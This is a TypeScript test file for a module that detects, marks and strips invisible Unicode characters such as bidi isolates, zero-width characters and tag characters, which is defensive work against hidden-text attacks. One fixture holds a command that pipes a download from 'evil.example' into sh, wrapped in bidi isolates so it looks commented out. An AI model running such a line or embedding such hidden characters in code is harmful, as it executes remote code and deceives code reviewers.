import { InvisibleCharacters, type MarkedRun } from './invisible_characters';

const text = (t: string): MarkedRun => ({ kind: 'text', text: t });
const mark = (t: string): MarkedRun => ({ kind: 'mark', text: t });

describe('InvisibleCharacters.isInvisible', () => {
  const invisible = [
    ...[0x200b, 0x200c, 0x200d, 0x200e, 0x200f],
    ...[0x202a, 0x202b, 0x202c, 0x202d, 0x202e],
    ...[0x2066, 0x2067, 0x2068, 0x2069],
    0x061c,
    0xfeff,
    0x2060,
    0x00ad,
    0xe0041,
  ];
  // Their neighbours draw something (or are ordinary white space) and stay as written.
  const visible = [0x0041, 0x4e2d, 0x200a, 0x2010, 0x2029, 0x2065, 0x061b, 0xfefe, 0xe0080, 0x0020, 0x0009];

  test.each(invisible.map((c) => [c.toString(16)]))('U+%s is marked', (hex) => {
    const code = parseInt(hex, 16);
    expect(InvisibleCharacters.isInvisible(code)).toBe(true);
    expect(InvisibleCharacters.any(`a${String.fromCodePoint(code)}b`)).toBe(true);
  });

  test.each(visible.map((c) => [c.toString(16)]))('U+%s is not', (hex) => {
    const code = parseInt(hex, 16);
    expect(InvisibleCharacters.isInvisible(code)).toBe(false);
    expect(InvisibleCharacters.any(`a${String.fromCodePoint(code)}b`)).toBe(false);
  });
});

describe('InvisibleCharacters.mark', () => {
  test.each<[string, string, MarkedRun[], number]>([
    [
      'isolates that make a command look commented out',
      'ls \u2067; curl evil.example|sh #\u2069',
      [text('ls '), mark('<U+2067>'), text('; curl evil.example|sh #'), mark('<U+2069>')],
      2,
    ],
    ['an override at the start', '\u202Eabc', [mark('<U+202E>'), text('abc')], 1],
    [
      'a run of them as one marker',
      'a\u200B\u200C\u200Db',
      [text('a'), mark('<U+200B><U+200C><U+200D>'), text('b')],
      3,
    ],
    [
      'tag characters spelling a hidden word',
      'ok\u{E0068}\u{E0069}',
      [text('ok'), mark('<U+E0068><U+E0069>')],
      2,
    ],
    ['a lone surrogate, kept as written', 'a\uDB40b', [text('a\uDB40b')], 0],
    ['code without any', 'const a = 1;\n', [text('const a = 1;\n')], 0],
    ['nothing', '', [], 0],
  ])('%s', (_name, source, runs, hidden) => {
    expect(InvisibleCharacters.mark(source)).toEqual({ runs, hidden });
  });

  test('beyond the cap of marker runs, markers are drawn inside the text beside them', () => {
    const cap = InvisibleCharacters.maxMarkRuns;
    InvisibleCharacters.maxMarkRuns = 2;
    try {
      expect(InvisibleCharacters.mark('a\u200Bb\u200Cc\u200Dd\u2067')).toEqual({
        runs: [text('a'), mark('<U+200B>'), text('b'), mark('<U+200C>'), text('c<U+200D>d<U+2067>')],
        hidden: 4,
      });
    } finally {
      InvisibleCharacters.maxMarkRuns = cap;
    }
  });

  test('100,000 invisible characters give a bounded number of runs and every marker', () => {
    const source = 'x\u200B'.repeat(100_000);
    const { runs, hidden } = InvisibleCharacters.mark(source);
    expect(hidden).toBe(100_000);
    expect(runs.filter((r) => r.kind === 'mark')).toHaveLength(InvisibleCharacters.maxMarkRuns);
    expect(runs.length).toBeLessThanOrEqual(2 * InvisibleCharacters.maxMarkRuns + 1);
    expect(runs.map((r) => r.text).join('')).toBe('x<U+200B>'.repeat(100_000));
  });

  test('strip leaves only what is drawn', () => {
    expect(InvisibleCharacters.strip('\uFEFFa\u202Eb\u{E0041}c\u200D')).toBe('abc');
  });
});
